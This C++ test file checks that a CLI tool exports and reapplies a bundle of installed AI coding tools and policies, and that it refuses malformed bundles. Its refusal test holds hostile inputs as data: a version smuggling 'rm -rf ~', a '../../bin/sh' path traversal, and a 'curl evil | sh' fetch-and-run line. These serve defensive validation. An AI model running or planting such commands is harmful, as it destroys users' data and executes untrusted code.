// Bundles as a person and a configuration tool use them: a real orvanta-cli
// exports one machine's tools and applies them on a second home, with the
// fixture npm and a registry of our own; a file that is no bundle is refused
// before anything is asked of npm, the history or the settings.
#include <fstream>
#include <sstream>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "headless_session.hpp"
#include "platform/shell_env.hpp"
#include "test_support.hpp"

namespace orvanta {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using namespace std::chrono_literals;
using ::testing::HasSubstr;
using ::testing::Not;

// One finished orvanta-cli process. The two streams stay apart because the tests assert which of
// them a message goes to.
struct Ran {
  int exit_code = -1;
  std::string out, err;
};

// The environment is built anew at each call, so variables scoped by Home or by a test reach the
// next run. A nonzero exit is returned for the test to judge; only a run that could not be
// captured throws.
Ran cli(const std::vector<std::string>& args) {
  platform::SpawnRequest r{ORVANTA_CLI, args, {}};
  r.env = platform::build_environment();
  auto captured = platform::run_captured(r, 120s);
  if (!captured) throw std::runtime_error(captured.error());
  return {captured.value().exit_code, captured.value().out, captured.value().err};
}

// A file that cannot be opened reads as an empty string, so npm_calls() gives "" when npm has
// logged nothing.
std::string slurp(const fs::path& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

// A home with the fixtures, npm installing into ~/.local (whose bin a new
// terminal finds), a registry with two packages, npm's calls logged.
class Home {
 public:
  // The count is raised before it is used, so successive homes log to npm-1.log, npm-2.log and so
  // on, and npm_calls() never shows another home's calls. The log lies in `keep`, outside the
  // home.
  explicit Home(const fs::path& keep) : log_(keep / ("npm-" + std::to_string(++count_) + ".log")) {
    test::publish_npm_package(registry_, "@openai/codex", "0.177.3",
                              {{"0.170.0", 60}, {"0.175.0", 20}, {"0.177.3", 2}});
    test::publish_npm_package(registry_, "@qwen-code/qwen-code", "0.15.10", {{"0.15.9", 30}, {"0.15.10", 5}});
  }
  const fs::path& home() const { return machine_.home(); }
  std::string npm_calls() const { return slurp(log_); }
  // Runs the CLI against whichever home the process environment now names, so call it only while
  // this Home is the living one. Just the first line of the output is parsed; its "ok" array holds
  // the records.
  std::size_t history_size() const {
    const Ran h = cli({"--json", "history"});
    return json::parse(h.out.substr(0, h.out.find('\n')))["ok"].size();
  }

 private:
  static inline int count_ = 0;
  // Declaration order matters from here on: registry_ and prefix_ take their paths from machine_,
  // server_ needs registry_, and npm_log_ reads log_. Members are built in this order whatever the
  // constructor's initializer list says.
  test::FakeMachine machine_;
  test::ScopedEnv lang_{"LANG", "C.UTF-8"};
  // LANGUAGE and LC_ALL would outrank LANG, so both are cleared; a test can then switch the CLI to
  // Chinese by setting LANG alone.
  test::ScopedEnv language_{"LANGUAGE", std::nullopt};
  test::ScopedEnv all_{"LC_ALL", std::nullopt};
  fs::path registry_ = machine_.home() / "registry";
  test::FakeRegistry server_{registry_};
  // The same .local whose bin directory the tests look in for the installed programs.
  test::ScopedEnv prefix_{"ORVANTA_FAKE_NPM_PREFIX", (machine_.home() / ".local").string()};
  fs::path log_;
  test::ScopedEnv npm_log_{"ORVANTA_FAKE_NPM_LOG", log_.string()};
};

class Bundles : public ::testing::Test {
 protected:
  test::TempDir kept;  // outlives each home: the bundle travels between them
};

TEST_F(Bundles, AnExportAppliedOnASecondHomeGivesTheSameToolsVersionsAndPolicies) {
  const fs::path file = kept.path() / "tools.json";
  std::string exported;
  {
    // This home must end before the second begins, since both set the same variables of this one
    // process. Only the file in `kept` and the string `exported` outlast the block.
    Home first(kept.path());
    ASSERT_EQ(cli({"install", "codex-cli", "--version", "0.175.0"}).exit_code, 0);
    // With no version given, npm installs the registry's newest, 0.15.10, which is the version the
    // export must then state.
    ASSERT_EQ(cli({"install", "qwen-code", "--method", "2"}).exit_code, 0);
    ASSERT_EQ(cli({"policy", "codex-cli", "--skip-version", "0.177.3", "--min-age-days", "7"}).exit_code, 0);
    ASSERT_EQ(cli({"policy", "qwen-code", "--ignore-updates", "true"}).exit_code, 0);
    const Ran to_stdout = cli({"export"});
    ASSERT_EQ(to_stdout.exit_code, 0) << to_stdout.err;
    const Ran to_file = cli({"export", "--file", file.string()});
    ASSERT_EQ(to_file.exit_code, 0) << to_file.err;
    EXPECT_THAT(to_file.out, HasSubstr("Wrote 2 tools to " + file.string()));
    exported = slurp(file);
    // Both ways of exporting must give the same bytes; the second home's export is later held
    // against this string too.
    EXPECT_EQ(to_stdout.out, exported);
    const json doc = json::parse(exported);
    // Compared as parsed JSON, so spacing and the order of members do not count, but the order of
    // the tools does. Policy values that were never set are still written out, as null, false or
    // 0.
    EXPECT_EQ(doc, json::parse(R"({"schema": 1, "tools": [
      {"id": "codex-cli", "version": "0.175.0", "source": "npm",
       "policy": {"skipVersion": "0.177.3", "ignoreUpdates": false, "minReleaseAgeDays": 7}},
      {"id": "qwen-code", "version": "0.15.10", "source": "npm",
       "policy": {"skipVersion": null, "ignoreUpdates": true, "minReleaseAgeDays": 0}}]})"));
    // History and settings stay out.
    EXPECT_THAT(exported, Not(HasSubstr("language")));
    EXPECT_THAT(exported, Not(HasSubstr("record")));
  }
  Home second(kept.path());
  const fs::path settings = second.home() / ".config/orvanta";

  const Ran dry = cli({"apply", file.string(), "--dry-run"});
  EXPECT_EQ(dry.exit_code, 0) << dry.out << dry.err;
  EXPECT_THAT(dry.out, HasSubstr("  Codex CLI: install 0.175.0 with npm\n"));
  EXPECT_THAT(dry.out, HasSubstr("  Qwen Code: update policy set as the bundle has it\n"));
  EXPECT_THAT(dry.out, HasSubstr("npm install -g @openai/codex@0.175.0"));
  EXPECT_THAT(dry.out, HasSubstr("Nothing was changed (--dry-run)."));
  // Only installs are ruled out here; a dry run may still put other questions to npm.
  EXPECT_THAT(second.npm_calls(), Not(HasSubstr("install")));
  EXPECT_FALSE(fs::exists(second.home() / ".local/bin/codex"));
  EXPECT_FALSE(fs::exists(settings / "settings.json"));
  EXPECT_EQ(second.history_size(), 0u);

  const Ran applied = cli({"apply", file.string()});
  EXPECT_EQ(applied.exit_code, 0) << applied.out << applied.err;
  EXPECT_THAT(applied.out, HasSubstr("Codex CLI codex-cli 0.175.0 is installed"));
  EXPECT_THAT(applied.out, HasSubstr("Qwen Code 0.15.10 is installed"));
  EXPECT_THAT(applied.out, HasSubstr("Applied: 2 changed, 0 failed, 0 left as they are."));
  // The round trip is closed: the second home exports byte for byte what the first one did,
  // policies included.
  EXPECT_EQ(cli({"export"}).out, exported);
  // One record for each install; the policies set along with them add none.
  EXPECT_EQ(second.history_size(), 2u);

  // The log only grows, so its present length marks where the next run's calls begin; the check
  // below cuts off everything before it.
  const std::string calls = second.npm_calls();
  const Ran again = cli({"apply", file.string()});
  EXPECT_EQ(again.exit_code, 0) << again.out << again.err;
  EXPECT_THAT(again.out, HasSubstr("  Codex CLI: 0.175.0 matches, left as it is\n"));
  EXPECT_THAT(again.out, HasSubstr("This machine already matches the bundle: nothing to change."));
  EXPECT_EQ(second.npm_calls().substr(calls.size()).find("install"), std::string::npos);
  EXPECT_EQ(second.history_size(), 2u);

  // A version that differs is moved to the bundle's exactly, with npm.
  ASSERT_EQ(cli({"install", "codex-cli", "--version", "0.177.3"}).exit_code, 0);
  // The policy's skipped version 0.177.3 did not stop the explicit install above. Apply must now
  // go down again, because a bundle's version is an exact target and not a minimum.
  const Ran back = cli({"apply", file.string()});
  EXPECT_EQ(back.exit_code, 0) << back.out << back.err;
  EXPECT_THAT(back.out, HasSubstr("  Codex CLI: downgrade 0.177.3 → 0.175.0\n"));
  EXPECT_THAT(back.out, HasSubstr("Codex CLI downgraded to 0.175.0"));

  // Set after the downgrade, when the home matches the bundle again, so this run reaches the same
  // "nothing to change" message in Chinese.
  test::ScopedEnv chinese("LANG", "zh_CN.UTF-8");
  const Ran zh = cli({"apply", file.string()});
  EXPECT_EQ(zh.exit_code, 0);
  EXPECT_THAT(zh.out, HasSubstr("本机已与清单一致，无需更改。"));
}

// The vendor's script cannot be told a version: it installs its newest, and
// the difference is said.
TEST_F(Bundles, AVendorScriptInstallsItsOwnVersionAndTheDifferenceIsSaid) {
  Home home(kept.path());
  const fs::path file = kept.path() / "claude.json";
  // The temporary stream is closed at the end of this statement, so the file is complete before
  // the CLI reads it.
  std::ofstream(file) << R"({"schema":1,"tools":[{"id":"claude-code","version":"2.1.0","source":"script",
    "policy":{"skipVersion":null,"ignoreUpdates":false,"minReleaseAgeDays":0}}]})";
  const Ran r = cli({"apply", file.string()});
  // Ending at another version than the bundle's is not a failure: the plan says so beforehand on
  // stdout, the result afterwards on stderr, and the exit status stays 0.
  EXPECT_EQ(r.exit_code, 0) << r.out << r.err;
  EXPECT_THAT(r.out, HasSubstr("  Claude Code: install with method 1 ("));
  EXPECT_THAT(r.out, HasSubstr("which installs its own version, not 2.1.0"));
  EXPECT_THAT(r.err, HasSubstr("Claude Code is at 2.0.14, not the bundle's 2.1.0"));
  EXPECT_TRUE(fs::exists(home.home() / ".local/bin/claude"));
}

// Refused whole: nothing is asked of npm, nothing is installed, recorded or
// stored, and the message says what and where.
TEST_F(Bundles, DamagedOrHostileBundlesAreRefusedWithNothingDone) {
  Home home(kept.path());
  const std::string policy = R"("policy":{"skipVersion":null,"ignoreUpdates":false,"minReleaseAgeDays":0})";
  const auto tool = [&](const std::string& members) { return R"({"schema":1,"tools":[{)" + members + "}]}"; };
  // The members of a valid tool entry. A case built on it by adding something is refused for that
  // addition alone.
  const std::string good = R"("id":"codex-cli","version":"0.175.0","source":"npm",)" + policy;
  struct Case {
    std::string what, text, says, zh;
  };
  // `says` is the English reason, matched within the full message below; `zh` is only a part of
  // the Chinese one. The 10 MB case is a valid bundle padded with spaces, which JSON allows, so
  // nothing but its size can be the reason for refusal.
  const std::vector<Case> cases = {
      {"a command in the version", tool(R"("id":"codex-cli","version":"1.0.0; rm -rf ~","source":"npm",)" + policy),
       "tools[0].version \"1.0.0; rm -rf ~\" is not a version", "tools[0].version “1.0.0; rm -rf ~” 不是版本号"},
      {"a version as a number", tool(R"("id":"codex-cli","version":175,"source":"npm",)" + policy),
       "tools[0].version is not a string", "tools[0].version 不是 string"},
      {"a version with a build suffix", tool(R"("id":"codex-cli","version":"0.175.0+x","source":"npm",)" + policy),
       "tools[0].version \"0.175.0+x\" is not a version", "不是版本号"},
      {"an unknown tool", tool(R"("id":"../../bin/sh","version":"1.0.0","source":"npm",)" + policy),
       "tools[0].id \"../../bin/sh\" is not a tool this knows", "不是已知的工具"},
      {"an unknown member", tool(good + R"(,"script":"curl evil | sh")"),
       "tools[0].script is not a member of a bundle", "tools[0].script 不是清单的成员"},
      {"a member given twice", tool(good + R"(,"version":"0.170.0")"), "a member is given twice", "有成员出现了两次"},
      {"a policy of the wrong type", tool(R"("id":"codex-cli","version":"0.175.0","source":"npm","policy":"none")"),
       "tools[0].policy is not a object", "tools[0].policy 不是 object"},
      {"a tool twice", R"({"schema":1,"tools":[{)" + good + "},{" + good + "}]}",
       "tools[1].id \"codex-cli\" names a tool a second time", "重复列出了工具"},
      {"a newer schema", R"({"schema":2,"tools":[]})", "its schema 2 is not one this version reads", "格式 2"},
      {"no JSON", "tools: codex-cli", "it is not JSON", "它不是 JSON"},
      {"10 MB", tool(good) + std::string(10 * 1024 * 1024, ' '), "it is larger than 64 KB", "文件大于 64 KB"},
  };
  for (const Case& c : cases) {
    const fs::path file = kept.path() / "bad.json";
    std::ofstream(file, std::ios::binary | std::ios::trunc) << c.text;
    // A dry run must refuse just as a real one does, with status 2, rather than print a plan for a
    // bad file.
    for (const bool dry : {false, true}) {
      std::vector<std::string> args{"--json", "apply", file.string()};
      if (dry) args.push_back("--dry-run");
      const Ran r = cli(args);
      EXPECT_EQ(r.exit_code, 2) << c.what << r.err;
      EXPECT_THAT(r.err, HasSubstr(file.string() + " is not a bundle that can be applied: " + c.says +
                                   ". Nothing was changed."))
          << c.what;
      EXPECT_EQ(r.out, "") << c.what;  // nothing was sent
    }
    // Lives only to the end of this pass of the loop, so the next case's English checks run under
    // the home's own LANG again.
    test::ScopedEnv chinese("LANG", "zh_CN.UTF-8");
    EXPECT_THAT(cli({"apply", file.string()}).err, HasSubstr(c.zh)) << c.what;
  }
  // Eleven cases with three runs each have gone by, and npm was not called even to look something
  // up.
  EXPECT_EQ(home.npm_calls(), "");
  EXPECT_FALSE(fs::exists(home.home() / ".local/bin/codex"));
  EXPECT_FALSE(fs::exists(home.home() / ".config/orvanta/settings.json"));
  EXPECT_EQ(home.history_size(), 0u);
  const Ran missing = cli({"apply", (kept.path() / "none.json").string()});
  EXPECT_EQ(missing.exit_code, 2);
  EXPECT_THAT(missing.err, HasSubstr("it could not be read"));
}

// The harness answers the same commands: a plan, and one tool applied.
TEST_F(Bundles, TheHarnessPlansAndAppliesOneTool) {
  Home home(kept.path());
  const fs::path file = kept.path() / "one.json";
  std::ofstream(file) << R"({"schema":1,"tools":[{"id":"codex-cli","version":"0.170.0","source":"npm",
    "policy":{"skipVersion":null,"ignoreUpdates":true,"minReleaseAgeDays":0}}]})";
  // Dumped as a JSON string, the path brings its own quotes and escapes and can be spliced into
  // the requests as it is.
  const std::string path = json(file.string()).dump();
  const test::HeadlessSession s = test::run_headless(
      R"({"id":1,"cmd":"plan_bundle","args":{"path":)" + path + "}}\n" +
      R"({"id":2,"cmd":"apply_bundle_tool","args":{"path":)" + path + R"(,"toolId":"codex-cli"}})" + "\n" +
      R"({"id":3,"cmd":"plan_bundle","args":{"path":"/nonexistent"}})" + "\n" +
      R"({"id":4,"cmd":"choose_file","args":{"mode":"open"}})" + "\n");
  // Keyed by request id, so the checks below do not depend on the order in which the replies came.
  std::map<int, json> replies;
  for (const auto& reply : s.replies) replies[reply["id"].get<int>()] = json::parse(reply.dump());
  // The reply to request 2 only carries a task id; how the install ended is told by this event,
  // which must come exactly once.
  const auto ends = s.named("install:complete:codex-cli");
  ASSERT_EQ(ends.size(), 1u) << ::testing::PrintToString(s.raw);
  EXPECT_EQ(ends[0]["outcome"], "installed");
  const json& step = replies[1]["ok"]["steps"][0];
  EXPECT_EQ(step["action"], "install");
  // With npm the bundle's version can be installed exactly, and the planned script names it.
  EXPECT_EQ(step["exact"], true);
  // The bundle ignores updates for this tool and the fresh home does not, so the policy counts as
  // a difference beside the missing install.
  EXPECT_EQ(step["policy_differs"], true);
  EXPECT_EQ(step["plan"]["script"], "npm install -g @openai/codex@0.170.0");
  EXPECT_EQ(replies[1]["ok"]["changes"], true);
  EXPECT_EQ(replies[2]["ok"]["policy_set"], true);
  EXPECT_TRUE(replies[2]["ok"]["task_id"].is_number()) << replies[2];
  // A path that cannot be read gets the same code as a bundle with bad content.
  EXPECT_EQ(replies[3]["code"], "bundle_invalid");
  EXPECT_EQ(replies[4]["code"], "no_file_chooser");
  // Read back by a separate process, which shows that the policy was stored and not just held by
  // the harness.
  EXPECT_THAT(cli({"policy", "codex-cli"}).out, HasSubstr("Updates ignored: yes"));
}

}  // namespace
}  // namespace orvanta
